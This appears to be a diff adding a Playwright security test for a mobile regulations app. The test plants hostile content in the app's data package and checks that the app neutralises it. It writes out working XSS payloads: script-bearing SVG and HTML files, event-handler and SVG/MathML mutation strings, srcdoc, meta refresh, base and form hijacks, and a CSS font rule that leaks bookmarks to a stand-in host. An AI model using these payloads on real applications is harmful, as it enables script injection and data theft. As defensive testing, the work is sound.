@@ -1,0 +1,298 @@
+// A package is hostile data: each row installs hostile markup as a section (or as the Browse
+// list) through the package's own files, taps what it offers, and checks that nothing of it acted
+// as the app. Requests are watched, not assumed.
+import { expect, test, type Page, type Request } from '@playwright/test';
+import { mediaInfo, openShell, waitReady, type Shell } from './fixtures.ts';
+import { writeStored } from './install-helpers.ts';
+
+const SHELLS: Shell[] = ['android', 'ios'];
+const SECTION_FILE = 'package/data/3202.txt';
+const LIST_FILE = 'package/data/listhtml000003.txt';
+const IMAGES = '../../../Documents/data/package/data/images';
+// What a payload that runs would do: set this, or show a dialog.
+const RUN = 'window.__pwned=1';
+const SCRIPT_SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="opener&&(opener.__pwned=1);${RUN}"><script>opener&&(opener.__pwned=1);${RUN};alert(1)</script></svg>`;
+const SCRIPT_HTML = `<!doctype html><script>opener&&(opener.__pwned=1);${RUN};alert(localStorage.length)</script>`;
+const LEAK = 'https://leak.example';
+
+interface Row {
+  name: string;
+  /** Markup put in a section of Part 32, or appended to the Browse list. */
+  html: string;
+  where: 'section' | 'browse';
+  /** Web addresses that taps on the content may open in the in-app browser (default none). */
+  windows?: string[];
+}
+
+const ROWS: Row[] = [
+  // 1. Script in the app's origin.
+  { name: 'a Quick Links call opening a package SVG', where: 'section', html: `<a class="hit" data-url="${IMAGES}/x.svg" onclick="App.onQuickLinkOpen(event)">svg</a><a class="hit" data-url="${IMAGES}/x.html" onclick="App.onQuickLinkOpen(event)">html</a>` },
+  { name: "a What's New call", where: 'section', html: `<a class="hit" href="#regulation" onclick="App.onClickWhatsNew(event)">new</a>` },
+  { name: 'a linked package file that is no picture', where: 'section', html: `<a class="hit" onclick="ViewScroller.linkOpen('${IMAGES}/x.svg')">svg</a><a class="hit" href="${IMAGES}/x.html">html</a>` },
+  {
+    name: 'a Quick Links box of the package pointing at package files',
+    where: 'browse',
+    html: `<div class="box expanded list quick-links"><div class="top"><h2>Links</h2></div><div class="body"><div class="inner"><a class="item hit" href="${IMAGES}/x.svg" target="_blank">svg</a><a class="item hit" data-url="${IMAGES}/x.html">html</a></div></div></div>`,
+  },
+  // 2. The app's controls.
+  { name: "copies of the app's search field and filters", where: 'section', html: '<input id="reg-search" value="forged"><input type="checkbox" id="policy-cb" checked><div class="check-list"><label class="hit" data-for="regulation-cb">filter</label></div>' },
+  { name: "the app's controls in the Browse list", where: 'browse', html: '<div class="box list"><div class="inner"><input id="reg-search" value="forged"><span id="favourites-count">forged</span><div class="check-list"><label class="hit" data-for="regulation-cb">filter</label></div></div></div>' },
+  // 3. Styles over the app, and requests to other hosts.
+  { name: 'a style element after the first node', where: 'section', html: '<p>styled</p><style>#head,.tabs{display:none!important}body::after{content:"";position:fixed;inset:0;z-index:2147483647;background:red}</style>' },
+  { name: 'a style element inside SVG', where: 'section', html: '<svg><style>#head,.tabs{display:none!important}</style><rect width="1" height="1"/></svg>' },
+  { name: 'a full-screen overlay in a style attribute', where: 'section', html: '<div class="hit" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">cover</div><p style="display:none">gone</p>' },
+  { name: "the app's own overlay classes", where: 'section', html: '<div class="modal on"><div class="box"><div class="body hit">cover</div></div></div><div class="navigation"><div class="navigation-inner">bar</div></div>' },
+  { name: 'a rule that tells another host what is bookmarked', where: 'browse', html: `<style>@font-face{font-family:leak;src:url(${LEAK}/font.woff)}.favourite-entry[data-section-id],#list-content{font-family:leak}</style>` },
+  {
+    name: 'pictures, media and backgrounds of other hosts',
+    where: 'section',
+    html:
+      `<img srcset="${LEAK}/a.png 1x" src="${LEAK}/b.png"><video poster="${LEAK}/p.png" controls><source src="${LEAK}/v.mp4"></video>` +
+      `<audio autoplay src="${LEAK}/a.mp3"></audio><p style="background:url(${LEAK}/bg.png)">bg</p><svg><image href="${LEAK}/i.png" width="5" height="5"/></svg>` +
+      `<img longdesc="${LEAK}/d.html" id="far" onclick="ViewScroller.open('far')" class="hit" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
+  },
+  // 4. Navigating the app away.
+  {
+    name: 'links that would replace the app',
+    where: 'section',
+    html: `<a class="hit" href="${LEAK}/away">away</a><a class="hit" href="Part4.asp" target="_top">top</a><a class="hit" href="/__test/blank.html" target="app">named</a>`,
+    windows: [`${LEAK}/away`],
+  },
+  // Today's inert cases.
+  { name: 'a forged call attribute and a second handler', where: 'section', html: `<a class="hit" data-call="App.reset()">forged</a><a class="hit" onclick="App.onUnavailableClick(); ${RUN}">two statements</a><a class="hit" onclick="App.getPageById(1)" ontouchend="${RUN}" onmouseover="${RUN}">second handler</a>` },
+  {
+    name: 'SVG and MathML mutation payloads',
+    where: 'section',
+    html:
+      `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` +
+      `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>` +
+      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>` +
+      `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
+  },
+  {
+    name: 'srcdoc, meta refresh, base and form',
+    where: 'section',
+    html: `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><meta http-equiv="refresh" content="0;url=${LEAK}/r"><base href="${LEAK}/"><form action="${LEAK}/f"><button class="hit">send</button></form><object data="${IMAGES}/x.svg"></object><embed src="${IMAGES}/x.svg">`,
+  },
+];
+
+type Win = Window & { __pwned?: unknown; App: { loadDBCounter: number } };
+
+/** Watches the page: its requests' origins, dialogs and the windows it opens. */
+function watch(page: Page): { requests: string[]; dialogs: string[]; windows: Page[] } {
+  const seen = { requests: [] as string[], dialogs: [] as string[], windows: [] as Page[] };
+  page.on('request', (r: Request) => seen.requests.push(r.url()));
+  page.on('dialog', (d) => {
+    seen.dialogs.push(d.message());
+    void d.dismiss();
+  });
+  page.context().on('page', (p) => seen.windows.push(p));
+  return seen;
+}
+
+async function pageShown(page: Page): Promise<void> {
+  await expect(page.locator('#wrap')).toHaveClass(/page-view/);
+  await page.waitForFunction(() => (window as unknown as Win).App.loadDBCounter === 0);
+  await expect(page.locator('.spinner-dialog')).toBeHidden();
+}
+
+async function openPart32(page: Page): Promise<void> {
+  await page.locator('#list-tab').tap();
+  const box = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Regulations' }) });
+  if (await box.evaluate((el) => el.className.includes('collapsed'))) await box.locator('.top h2').tap();
+  await box.locator('.item', { hasText: 'Part 32 - ' }).first().tap();
+  await pageShown(page);
+}
+
+/** The user's own search text and filters, set through the search screen. */
+async function enterSearch(page: Page): Promise<void> {
+  await page.locator('#search-tab').tap();
+  await page.locator('#search-content #reg-search').fill('ladder');
+  await page.locator('#search-content .options-header').tap();
+  await page.locator('#search-content .check-list label', { hasText: 'Policies' }).tap();
+}
+
+async function expectSearchKept(page: Page): Promise<void> {
+  const controls = await page.evaluate(() =>
+    ['reg-search', 'regulation-cb', 'policy-cb'].map((id) => {
+      const el = document.getElementById(id) as HTMLInputElement;
+      return { id, app: el.closest('#search-content') !== null, value: el.value, checked: el.checked };
+    }),
+  );
+  expect(controls).toEqual([
+    { id: 'reg-search', app: true, value: 'ladder', checked: false },
+    { id: 'regulation-cb', app: true, value: 'on', checked: true },
+    { id: 'policy-cb', app: true, value: 'on', checked: false },
+  ]);
+  await page.locator('#search-tab').tap();
+  await page.locator('#search-content #reg-search').press('Enter');
+  await expect(page.locator('#search-result .top h2')).toContainText('Results for: ladder');
+}
+
+/** The tab bar shows, nothing lies over it, and a tap on it switches screens. */
+async function expectTabBarWorks(page: Page): Promise<void> {
+  await expect(page.locator('#head .tabs')).toBeVisible();
+  for (const [tab, view] of [
+    ['#list-tab', 'list'],
+    ['#history-tab', 'history'],
+  ]) {
+    const onTop = await page.locator(tab).evaluate((el) => {
+      const r = el.getBoundingClientRect();
+      return document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)?.closest('#head') !== null;
+    });
+    expect(onTop).toBe(true);
+    await page.locator(tab).tap();
+    await expect(page.locator('#wrap')).toHaveClass(new RegExp(`\\b${view}-view\\b`));
+  }
+}
+
+/** Taps (clicks, so that hidden ones count too) every element the payload marked, and hovers it. */
+async function tapHits(page: Page, root: string): Promise<number> {
+  return page.evaluate((root) => {
+    const hits = Array.from(document.querySelectorAll<HTMLElement>(`${root} .hit`));
+    for (const el of hits) {
+      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
+      el.dispatchEvent(new TouchEvent('touchend', { bubbles: true, cancelable: true }));
+      el.click();
+    }
+    return hits.length;
+  }, root);
+}
+
+for (const shell of SHELLS) {
+  test.describe(`hostile content on ${shell}`, () => {
+    for (const row of ROWS) {
+      test(`${row.where === 'browse' ? 'Browse list' : 'section'}: ${row.name}`, async ({ page, baseURL }, testInfo) => {
+        const allowed = new Set([new URL(baseURL!).origin, new URL((await mediaInfo(page.request)).url).origin]);
+        await page.context().route(`${LEAK}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>elsewhere</title>' }));
+        const seen = watch(page);
+        await openShell(page, shell, { localStorage: { favourites: '["30845"]' } });
+        await writeStored(page, 'package/data/images/x.svg', SCRIPT_SVG);
+        await writeStored(page, 'package/data/images/x.html', SCRIPT_HTML);
+        const shellUrl = page.url();
+        if (row.where === 'section') {
+          await writeStored(page, SECTION_FILE, `<a name="SectionNumber:32.9"></a><p>Hostile section.</p><div class="hostile">${row.html}</div>`);
+        } else {
+          const list = await (await page.request.get('/__test/package/v1/' + LIST_FILE)).text();
+          await writeStored(page, LIST_FILE, list + `<div class="hostile">${row.html}</div>`);
+          await page.reload();
+          await waitReady(page);
+        }
+        await enterSearch(page);
+        let hits: number;
+        if (row.where === 'section') {
+          await openPart32(page);
+          await expect(page.locator('#html-holder')).toContainText('Hostile section.');
+          hits = await tapHits(page, '#html-holder .hostile');
+        } else {
+          await page.locator('#list-tab').tap();
+          hits = await tapHits(page, '#list-content .hostile');
+        }
+        expect(hits, 'taps on the payload').toBe((row.html.match(/class="[^"]*\bhit\b/g) ?? []).length);
+        await page.waitForTimeout(500);
+        await page.screenshot({ path: testInfo.outputPath(`${shell}.png`) });
+
+        expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
+        expect(seen.dialogs).toEqual([]);
+        expect(page.url()).toBe(shellUrl);
+        // Nothing of the payload opened another page, or lies over the app.
+        if (row.where === 'section') await expect(page.locator('#html-holder')).toContainText('Hostile section.');
+        const placed = await page.evaluate(() =>
+          Array.from(document.querySelectorAll('.hostile *'))
+            .filter((el) => {
+              const st = getComputedStyle(el);
+              return st.position === 'fixed' || st.position === 'absolute' || st.position === 'sticky';
+            })
+            .map((el) => el.tagName + ' ' + getComputedStyle(el).position),
+        );
+        expect(placed, 'content placed over the app').toEqual([]);
+        await expect(page.locator('dialog.app-dialog[open]')).toHaveCount(0);
+        // The windows opened are exactly the web addresses asked for, none with a hold on the app.
+        expect(seen.windows.map((w) => w.url())).toEqual(row.windows ?? []);
+        for (const w of seen.windows) expect(await w.evaluate(() => window.opener === null)).toBe(true);
+        await expectTabBarWorks(page);
+        await expectSearchKept(page);
+        const elsewhere = seen.requests.filter((url) => !/^(?:data|blob):/.test(url) && !allowed.has(new URL(url).origin));
+        expect(elsewhere).toEqual([]);
+        expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
+      });
+    }
+
+    test('the allowed calls beside hostile content still work', async ({ page }) => {
+      await page.context().route('https://**.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>site</title>' }));
+      const seen = watch(page);
+      await openShell(page, shell);
+      await writeStored(
+        page,
+        SECTION_FILE,
+        // The hostile rows come last: the mutation payloads leave their tags open.
+        '<a name="SectionNumber:32.9"></a><h1>Hostile and allowed</h1>' +
+          `<p><a id="to-part" onclick="App.onLinkClick(event,'Part4.asp')" href="Part4.asp#SectionNumber:4.3">Part 4, section 4.3</a></p>` +
+          '<p><a id="jump" onclick="App.onHashTagClick(event)" title="#SectionNumber:32.1">back to 32.1</a> <a id="plain-jump" href="#SectionNumber:32.1">plain jump</a></p>' +
+          '<div class="table-container"><table id="t32" style="width:90%"><tr><td style="text-align:center">cell</td></tr></table></div><p><a id="table" onclick="ViewScroller.open(\'t32\')">View table</a></p>' +
+          `<div class="picture"><img id="pic" src="${IMAGES}/p4.png" alt="Stacked boxes" onclick="ViewScroller.open('pic')"></div>` +
+          ROWS.filter((r) => r.where === 'section').map((r) => `<div>${r.html}</div>`).join(''),
+      );
+      await openPart32(page);
+      const holder = page.locator('#html-holder');
+      await expect(holder).toContainText('Hostile and allowed');
+
+      // In-page jumps, by the allowed call and by a plain fragment link, find the content anchor.
+      const jumps = await page.evaluateHandle(() => {
+        const view = (window as unknown as { HTMLView: { scrollTo(a: string): void } }).HTMLView;
+        const seen: string[] = [];
+        const real = view.scrollTo.bind(view);
+        view.scrollTo = (a: string) => {
+          seen.push(a);
+          real(a);
+        };
+        return seen;
+      });
+      await holder.locator('#user-content-jump').tap();
+      await holder.locator('#user-content-plain-jump').tap();
+      expect(await jumps.jsonValue()).toEqual(['#SectionNumber:32.1', '#SectionNumber:32.1']);
+      expect(page.url()).not.toContain('#');
+
+      // The table view.
+      await holder.locator('#user-content-table').tap();
+      const modal = page.locator('body > .modal');
+      await expect(modal).toHaveClass(/\bon\b/);
+      await expect(modal.locator('.body td')).toHaveText('cell');
+      await expect(modal.locator('.body td')).toHaveCSS('text-align', 'center');
+      await modal.locator('.close').tap();
+      await expect(modal).toBeHidden();
+
+      // The photo viewer, from the package's picture.
+      await holder.locator('#user-content-pic').tap();
+      const viewer = page.locator('.pswp');
+      await expect(viewer).toBeVisible();
+      await expect.poll(() => viewer.locator('.pswp__img').first().evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+      await viewer.locator('.pswp__button--close').tap();
+      await expect(viewer).toBeHidden();
+
+      // A link to another Part opens it at its anchor.
+      await holder.locator('#user-content-to-part').tap();
+      await expect(holder.locator('h1').first()).toHaveText(/^Part 4 Contents/);
+      await pageShown(page);
+
+      // What's New and the Quick Links on the Browse screen.
+      await page.locator('#list-tab').tap();
+      const regulations = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Regulations' }) });
+      if (await regulations.evaluate((el) => el.className.includes('collapsed'))) await regulations.locator('.top h2').tap();
+      await regulations.locator('.item.whats-new').tap();
+      await pageShown(page);
+      await expect(holder).toContainText('Amendments');
+      await page.locator('#list-tab').tap();
+      // Opening a box rewrites its classes, so the box is found by its header.
+      const quickLinks = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Quick Links' }) });
+      await quickLinks.locator('.top h2').tap();
+      await quickLinks.locator('.item').first().tap();
+      await expect.poll(() => seen.windows.length).toBe(1);
+      expect(seen.windows[0].url()).toMatch(/^https:\/\/[^/]*\.example\//);
+      expect(await seen.windows[0].evaluate(() => window.opener === null)).toBe(true);
+
+      expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
+      expect(seen.dialogs).toEqual([]);
+    });
+  });
+}
